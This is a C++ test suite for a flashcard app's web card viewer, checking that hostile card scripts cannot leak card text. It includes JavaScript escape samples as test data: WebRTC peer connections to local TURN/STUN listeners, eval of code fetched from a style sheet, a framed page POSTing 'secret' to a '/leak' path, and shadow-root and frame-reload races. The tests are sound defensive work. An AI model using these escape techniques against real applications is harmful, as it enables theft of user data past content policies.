// Hostile cards: each row is a field whose script tries to send the card's text out in a way no content
// policy governs (WebRTC from the page or from any frame it has or makes, also from the window of a frame
// that it holds while the frame loads a new document), by running code that it fetched (a style sheet's
// custom property given to eval and its kin), or from a page of the media files it frames, whose own text
// tries to keep the page policy out. Each runs on the question side and again on the answer side; a TCP
// listener (TURN over TCP) and a UDP listener (STUN) on an address of this machine other than loopback
// (the engine skips TURN servers on loopback) and an HTTP listener on 127.0.0.1 must receive nothing.

#include "CardViewFixture.h"
#include "FakeService.h"
#include "PngBytes.h"
#include "QtPrinters.h"
#include "TestFiles.h"
#include "Utf8.h"
#include "Wait.h"
#include "component/CardSchemeHandler.h"
#include "component/CardViewController.h"

#include <QDir>
#include <QFile>
#include <QHostAddress>
#include <QNetworkInterface>
#include <QTcpServer>
#include <QUdpSocket>
#include <QWebEnginePage>
#include <QWebEngineView>

#include <gtest/gtest.h>

namespace {

// An IPv4 address of this machine other than loopback, or loopback when it has none.
QHostAddress machineAddress()
{
    for (const QHostAddress& address : QNetworkInterface::allAddresses()) {
        if (address.protocol() == QAbstractSocket::IPv4Protocol && !address.isLoopback()) return address;
    }
    return QHostAddress(QHostAddress::LocalHost);
}

// The listeners a card's escape would reach.
struct Listeners
{
    Listeners() : address(machineAddress())
    {
        EXPECT_TRUE(turn.listen(address, 0));
        EXPECT_TRUE(stun.bind(address, 0));
        QObject::connect(&turn, &QTcpServer::newConnection, [this] {
            while (QTcpSocket* socket = turn.nextPendingConnection()) {
                ++connections;
                socket->setParent(&turn);
            }
        });
        web.reply("GET", "/after.png", FakeReply::raw(pngOf(4, 4, Qt::red).toStdString(), 200, "image/png"));
    }

    // The page's ICE servers: STUN over UDP and TURN over TCP, with the card's text as the user name.
    QString iceServers() const
    {
        return u("{iceServers: [{urls: 'stun:%1:%2'}, {urls: 'turn:%1:%3?transport=tcp', "
                 "username: 'secret', credential: 'secret'}]}")
            .arg(address.toString())
            .arg(stun.localPort())
            .arg(turn.serverPort());
    }

    // Whether a TURN allocation to the listeners would be tried at all.
    bool reachableByTurn() const { return !address.isLoopback(); }

    QHostAddress address;
    QTcpServer turn;
    QUdpSocket stun;
    FakeService web;
    int connections = 0;
};

// Every attempt the row makes pushes 'refused' or 'made' to `attempts` (tryCode: whether it threw;
// tryRun: whether the fetched code ran at once; tryReach: a window that cannot be reached at all is
// refused; a framed page posts its own); `sent` holds the row's promises, after which the side is done.
// race: a frame in a closed shadow root, its window held while it is empty, is moved to new documents
// by `steps` (the first at once, each next one at the frame's next load) while the held window is
// polled every 0 ms; a constructor seen there is tried at once.
const char* const kPrelude = "<script>"
                             "var attempts = [], sent = [];"
                             "function tryPeer(w) {"
                             "  if (!w) { attempts.push('no window'); return; }"
                             "  try { var pc = new w.RTCPeerConnection(ICE); pc.createDataChannel('x');"
                             "    sent.push(pc.createOffer().then(function (o) { return pc.setLocalDescription(o); })"
                             "      .catch(function () {}));"
                             "    attempts.push('made'); }"
                             "  catch (e) { attempts.push('refused'); }"
                             "}"
                             "function tryCode(run) {"
                             "  try { run(); attempts.push('made'); } catch (e) { attempts.push('refused'); }"
                             "}"
                             "function tryRun(run) {"
                             "  var before = window.ran || 0; try { run(); } catch (e) {}"
                             "  attempts.push((window.ran || 0) > before ? 'made' : 'refused');"
                             "}"
                             "function tryReach(reach) {"
                             "  var w; try { w = reach(); } catch (e) { attempts.push('refused'); return; } tryPeer(w);"
                             "}"
                             "addEventListener('message', function (e) {"
                             "  if (e.data === 'made' || e.data === 'refused') attempts.push(e.data);"
                             "});"
                             "function race(steps) {"
                             "  var root = document.body.appendChild(document.createElement('div'))"
                             "    .attachShadow({mode: 'closed'});"
                             "  var f = root.appendChild(document.createElement('iframe')), w = f.contentWindow;"
                             "  var tried = false, done = false, step = 0;"
                             "  function poll() {"
                             "    var peer; try { peer = w.RTCPeerConnection; } catch (e) {}"
                             "    if (typeof peer === 'function' && !tried) { tried = true; tryPeer(w); }"
                             "    if (!done) setTimeout(poll, 0);"
                             "  }"
                             "  sent.push(new Promise(function (finish) {"
                             "    function next() {"
                             "      if (step < steps.length) { try { steps[step++](f, w); return; } catch (e) {} }"
                             "      done = true; poll(); if (!tried) attempts.push('refused'); finish();"
                             "    }"
                             "    f.addEventListener('load', next); next(); poll();"
                             "  }));"
                             "}"
                             "</script>";

struct HostileCard
{
    const char* name;
    // The field after the prelude; WEB stands for the HTTP listener's address.
    const char* field;
    // How many attempts it makes (each one must be refused).
    int attempts;
    // The page "framed.html" among the media files (nullptr: a plain one).
    const char* framedPage = nullptr;
    // The row tries WebRTC, which only listeners off loopback can show.
    bool peers = false;
};

void PrintTo(const HostileCard& card, std::ostream* os)
{
    *os << card.name;
}

// Code carried by a style sheet from the web, as a deck could fetch it: it would ask the HTTP listener
// for a picture (which card pages may load) named after the card's text.
const char* const kFetchedCode =
    "window.ran = (window.ran || 0) + 1; new Image().src = WEB + 'ran-' + document.getElementById('text').textContent;";

// What a framed page of the media files tries in its own window, told the HTTP listener's address by its
// fragment: eval, and a fetch carrying a secret. It posts each outcome to the card.
const char* const kFramedAttempts = "function report(what) { parent.postMessage(what, '*'); }"
                                    "try { eval('1'); report('made'); } catch (e) { report('refused'); }"
                                    "fetch(location.hash.slice(1) + 'leak', {method: 'POST', body: 'secret'})"
                                    "  .then(function () { report('made'); }, function () { report('refused'); });";

class CardPageEscapes : public CardViewFixture, public testing::WithParamInterface<HostileCard>
{
protected:
    QString field(Listeners& listeners) const
    {
        const QByteArray code = QString::fromUtf8(kFetchedCode).toUtf8().toBase64();
        listeners.web.reply("GET", "/code.css",
                            FakeReply::raw(":root { --code: '" + code.toStdString() + "'; }", 200, "text/css"));
        return u("<p id=\"text\">secret</p><script>var WEB = '%1', ICE = %2;</script>")
                   .arg(listeners.web.baseUrl(), listeners.iceServers()) +
               u(kPrelude) + u(GetParam().field);
    }

    // Waits for the side's attempts and returns them.
    QStringList attemptsOn(const ShownCard& card)
    {
        const int expected = GetParam().attempts;
        EXPECT_TRUE(waitFor([&] { return js(card, u("attempts.length")).toInt() >= expected; }, kTimeoutMs));
        EXPECT_TRUE(waitFor(
            [&] {
                return js(card, u("Promise.all(sent).then(function () { window.settled = 1; }),"
                                  " window.settled === 1")) == true;
            },
            kTimeoutMs));
        return js(card, u("attempts.join(',')")).toString().split(QLatin1Char(','), Qt::SkipEmptyParts);
    }
};

TEST_P(CardPageEscapes, ReachNoListenerOnEitherSide)
{
    Listeners listeners;
    if (GetParam().peers && !listeners.reachableByTurn())
        GTEST_SKIP() << "this machine has no IPv4 address but loopback, where the engine tries no TURN server";
    const char* framed = GetParam().framedPage
                             ? GetParam().framedPage
                             : "<html><head></head><body><script>parent.framedRan = true;</script></body></html>";
    ASSERT_TRUE(writeFile(QDir(userFolder()).filePath(u("framed.html")), framed));
    ASSERT_TRUE(writeFile(QDir(userFolder()).filePath(u("attempts.js")), kFramedAttempts));
    CardViewController controller(addQuestion(field(listeners), u("a")));
    auto card = show(controller);
    const QStringList refused(GetParam().attempts, u("refused"));

    ASSERT_TRUE(waitForFills(*card, 1));
    EXPECT_EQ(attemptsOn(*card), refused) << "question side";
    controller.flipBack();
    ASSERT_TRUE(waitForFills(*card, 2));
    EXPECT_EQ(attemptsOn(*card), refused) << "answer side";

    // A last picture after every attempt: what was going to arrive over HTTP has arrived by now.
    js(*card, u("var late = new Image(); late.src = WEB + 'after.png'; 1"));
    ASSERT_TRUE(waitFor([&] { return js(*card, u("late.naturalWidth")) == 4; }, kTimeoutMs));
    std::vector<std::string> arrived;
    for (const LoggedRequest& request : listeners.web.requests())
        if (request.path != "/code.css") arrived.push_back(request.method + " " + request.path);
    EXPECT_EQ(arrived, std::vector<std::string>{"GET /after.png"});
    EXPECT_EQ(listeners.connections, 0) << "a TURN allocation reached the TCP listener";
    EXPECT_FALSE(listeners.stun.hasPendingDatagrams()) << "a STUN request reached the UDP listener";
}

// Frames: static ones and ones a script makes, reached through window[n], a name, contentWindow or
// contentDocument, at once after they appear, from the page and from a frame's own document.
const char* const kStaticFrames = "<iframe></iframe><iframe src=\"about:blank\" name=\"named\"></iframe>"
                                  "<script>tryPeer(window); tryPeer(frames[0]); tryPeer(frames[1]);"
                                  " tryPeer(window.named);</script>";
const char* const kAppendedFrames =
    "<script>"
    "var a = document.body.appendChild(document.createElement('iframe')); tryPeer(frames[frames.length - 1]);"
    "var b = document.createElement('iframe'); b.src = 'own.html'; document.body.appendChild(b);"
    "tryPeer(frames[frames.length - 1]);"
    "document.body.insertAdjacentHTML('beforeend', '<iframe name=\"inserted\"></iframe>'); tryPeer(window.inserted);"
    "tryReach(function () {"
    "  var inner = a.contentDocument; inner.body.appendChild(inner.createElement('iframe')); return a.contentWindow[0];"
    "});"
    "var host = document.body.appendChild(document.createElement('div')).attachShadow({mode: 'closed'});"
    "host.innerHTML = '<iframe></iframe>';"
    "tryReach(function () { return host.firstChild.contentDocument.defaultView; });"
    "</script>";
// A page that first replaces the built-ins a guard would call, and adds to Object.prototype.
const char* const kReplacedBuiltIns =
    "<script>"
    "Object.prototype.get = function () { return 1; }; Object.prototype.value = 1;"
    "Reflect.apply = function () {}; EventTarget.prototype.addEventListener = function () {};"
    "WeakSet.prototype.has = function () { return true; }; Array.prototype[Symbol.iterator] = function* () {};"
    "MutationObserver.prototype.observe = function () {};"
    "tryPeer(document.body.appendChild(document.createElement('iframe')).contentWindow);"
    "</script>";
// Written documents: the parser would run a written script before anything could guard a written frame.
const char* const kWrittenFrame =
    "<iframe></iframe><script>tryCode(function () { document.write('<iframe></iframe>'); });"
    "tryCode(function () { frames[0].document.open(); });</script>";
// Code from a style sheet of the web, run by eval, Function or a timer given a string, or made a script
// element (with its own element's nonce) or an event handler.
const char* const kFetchedCodeRun =
    "<script>"
    "var nonce = document.currentScript.nonce;"
    "var link = document.createElement('link'); link.rel = 'stylesheet'; link.href = WEB + 'code.css';"
    "sent.push(new Promise(function (loaded) {"
    "  link.onload = link.onerror = function () {"
    "    var code = atob(getComputedStyle(document.documentElement).getPropertyValue('--code').trim()"
    "      .replace(/^['\"]|['\"]$/g, ''));"
    "    tryRun(function () { eval(code); });"
    "    tryRun(function () { Function(code)(); });"
    "    tryRun(function () { setTimeout(code, 0); });"
    "    tryRun(function () { var s = document.createElement('script'); s.nonce = nonce; s.textContent = code;"
    "      document.head.appendChild(s); });"
    "    tryRun(function () { var b = document.body.appendChild(document.createElement('button'));"
    "      b.setAttribute('onclick', code); b.click(); });"
    "    loaded();"
    "  };"
    "}));"
    "document.head.appendChild(link);"
    "</script>";

// A page among the media files, framed by the card: the card runs code in the frame's window.
const char* const kFramedMediaPage =
    "<iframe id=\"framed\" src=\"framed.html\"></iframe>"
    "<script>"
    "var framedCode = \"parent.ran = (parent.ran || 0) + 1; new Image().src = parent.WEB + 'ran-framed';\";"
    "sent.push(new Promise(function (loaded) {"
    "  document.getElementById('framed').onload = function () {"
    "    var w = document.getElementById('framed').contentWindow;"
    "    tryRun(function () { w.eval(framedCode); });"
    "    tryRun(function () { w.Function(framedCode)(); });"
    "    loaded();"
    "  };"
    "}));"
    "</script>";

// Frames in open, closed and declared shadow roots, which no frame list or name on the window shows,
// taken by name through window.open: from the page, from a frame's window, and below a blank frame.
const char* const kShadowRootFrames =
    "<div><template shadowroot=\"closed\"><iframe name=\"declared\"></iframe></template></div>"
    "<script>"
    "function named(doc, name) { var f = doc.createElement('iframe'); f.name = name; return f; }"
    "var openRoot = document.body.appendChild(document.createElement('div')).attachShadow({mode: 'open'});"
    "openRoot.innerHTML = '<iframe name=\"inOpen\"></iframe>'; tryPeer(window.open('', 'inOpen'));"
    "var closedRoot = document.body.appendChild(document.createElement('div')).attachShadow({mode: 'closed'});"
    "closedRoot.appendChild(named(document, 'inClosed')); tryPeer(window.open('', 'inClosed'));"
    "tryPeer(window.open('', 'declared'));"
    "tryReach(function () {"
    "  var blank = document.body.appendChild(document.createElement('iframe')).contentDocument;"
    "  var deep = blank.body.appendChild(blank.createElement('div')).attachShadow({mode: 'closed'});"
    "  deep.appendChild(named(blank, 'deep')); return window.open('', 'deep');"
    "});"
    "tryReach(function () { return window.open('', 'inOpen').open('', 'inClosed'); });"
    "</script>";

// Framed pages whose text holds "<head" before their head: in a comment, a script's string, an attribute.
// Each runs kFramedAttempts from the media files.
const char* const kHeadInAComment = "<!-- <head> --><html><head><script src=\"attempts.js\"></script></head></html>";
const char* const kHeadInAScriptString =
    "<script>var s = '<head>';</script><html><head><script src=\"attempts.js\"></script></head></html>";
const char* const kHeadInAnAttribute =
    "<html data-x=\"<head>\"><head><script src=\"attempts.js\"></script></head></html>";
const char* const kFramesThePage = "<script>var framed = document.createElement('iframe');"
                                   " framed.src = 'framed.html#' + WEB; document.body.appendChild(framed);</script>";

// A frame moved to new documents while a card polls the window it held: its inline source set once and
// twice, a page of the media files, and a reload through the held window.
const char* const kSrcdocOnce = "<script>race([function (f) { f.srcdoc = '<p>one</p>'; }]);</script>";
const char* const kSrcdocTwice =
    "<script>race([function (f) { f.srcdoc = '<p>one</p>'; }, function (f) { f.srcdoc = '<p>two</p>'; }]);</script>";
const char* const kMediaPageInAFrame = "<script>race([function (f) { f.src = 'framed.html'; }]);</script>";
const char* const kReloadThroughTheHeldWindow =
    "<script>race([function (f) { f.srcdoc = '<p>one</p>'; }, function (f, w) { w.location.reload(); }]);</script>";

INSTANTIATE_TEST_SUITE_P(
    Table, CardPageEscapes,
    testing::Values(HostileCard{"staticFrames", kStaticFrames, 4, nullptr, true},
                    HostileCard{"appendedFrames", kAppendedFrames, 5, nullptr, true},
                    HostileCard{"shadowRootFrames", kShadowRootFrames, 5, nullptr, true},
                    HostileCard{"replacedBuiltIns", kReplacedBuiltIns, 1, nullptr, true},
                    HostileCard{"writtenFrame", kWrittenFrame, 2}, HostileCard{"fetchedCodeRun", kFetchedCodeRun, 5},
                    HostileCard{"framedMediaPage", kFramedMediaPage, 2},
                    HostileCard{"framedPageWithAHeadInAComment", kFramesThePage, 2, kHeadInAComment},
                    HostileCard{"framedPageWithAHeadInAScriptString", kFramesThePage, 2, kHeadInAScriptString},
                    HostileCard{"framedPageWithAHeadInAnAttribute", kFramesThePage, 2, kHeadInAnAttribute},
                    HostileCard{"srcdocOnceWhilePolled", kSrcdocOnce, 1, nullptr, true},
                    HostileCard{"srcdocTwiceWhilePolled", kSrcdocTwice, 1, nullptr, true},
                    HostileCard{"mediaPageWhilePolled", kMediaPageInAFrame, 1, nullptr, true},
                    HostileCard{"reloadWhilePolled", kReloadThroughTheHeldWindow, 1, nullptr, true}),
    [](const auto& info) { return std::string(info.param.name); });

using CardPageScripts = CardViewFixture;

// The listeners are not deaf: the same attempt from a plain page of the same profile reaches the TCP
// listener (UDP stays off for every page, by the engine's flag).
TEST_F(CardPageScripts, APlainPageOfTheProfileReachesTheTurnListener)
{
    Listeners listeners;
    QWebEngineView view;
    auto* page = new QWebEnginePage(CardSchemeHandler::cardProfile(), &view);
    view.setPage(page);
    view.resize(200, 200);
    view.show();
    page->setHtml(u("<script>var ICE = %1;</script>").arg(listeners.iceServers()) + u(kPrelude) +
                  u("<script>tryPeer(window);</script>"));
    EXPECT_TRUE(waitFor([&] { return listeners.connections > 0; }, kTimeoutMs));
}

// A template's own code still runs: its inline script (with the line ends of a Windows editor), its
// inline handler (with character references), and the scripts of a page it frames from the media files
// and of a frame's inline document, which tell the card by messages (frames are origins of their own;
// the framed page's text, with no charset of its own, reads as UTF-8). A font of the media files loads.
TEST_F(CardPageScripts, ATemplatesOwnScriptsHandlersFramedPagesAndFontsRun)
{
    ASSERT_TRUE(writeFile(
        QDir(userFolder()).filePath(u("own frame.html")),
        "<html><head></head><body><p>\xE4\xB8\xAD\xE6\x96\x87</p><script>\r\n"
        "parent.postMessage('framed ' + document.querySelector('p').textContent, '*');\r\n</script></body></html>"));
    const QString font = u("/usr/share/fonts/truetype/dejavu/DejaVuSans.ttf");
    ASSERT_TRUE(QFile::copy(font, QDir(userFolder()).filePath(u("_own.ttf")))) << "the tests need DejaVu Sans";
    CardViewController controller(addOwnTypeCard(
        {u("Front"), u("Back")},
        u("<style>@font-face { font-family: own; src: url('_own.ttf'); }</style>"
          "<p id=\"word\">{{Front}}</p>"
          "<button id=\"show\" onclick=\"this.textContent = &quot;shown&quot; + &#39;!&#39;\">?</button>"
          "<script>\r\ndocument.getElementById('word').dataset.seen = 'yes';\r\n"
          "addEventListener('message', function (e) { (window.heard = window.heard || []).push(e.data); });</script>"
          "<iframe src=\"own%20frame.html\"></iframe>"
          "<iframe srcdoc=\"&lt;script&gt;parent.postMessage(&quot;inline&quot;, &quot;*&quot;);"
          "&lt;/script&gt;\"></iframe>"),
        u("{{FrontSide}}<hr id=answer>{{Back}}"), {u("apple"), u("pomme")}));
    auto card = show(controller);
    ASSERT_TRUE(waitForFills(*card, 1));

    EXPECT_EQ(js(*card, u("document.getElementById('word').dataset.seen")), u("yes"));
    js(*card, u("document.getElementById('show').click(); 1"));
    EXPECT_EQ(js(*card, u("document.getElementById('show').textContent")), u("shown!"));
    EXPECT_TRUE(waitFor([&] { return js(*card, u("(window.heard || []).length")) == 2; }, kTimeoutMs));
    EXPECT_EQ(js(*card, u("heard.sort().join(',')")), u("framed 中文,inline"));
    js(*card, u("document.fonts.load('10px own').then(function (faces) { window.ownFaces = faces.length; }); 1"));
    EXPECT_TRUE(waitFor([&] { return js(*card, u("window.ownFaces")) == 1; }, kTimeoutMs)) << "the media font loads";
}

} // namespace
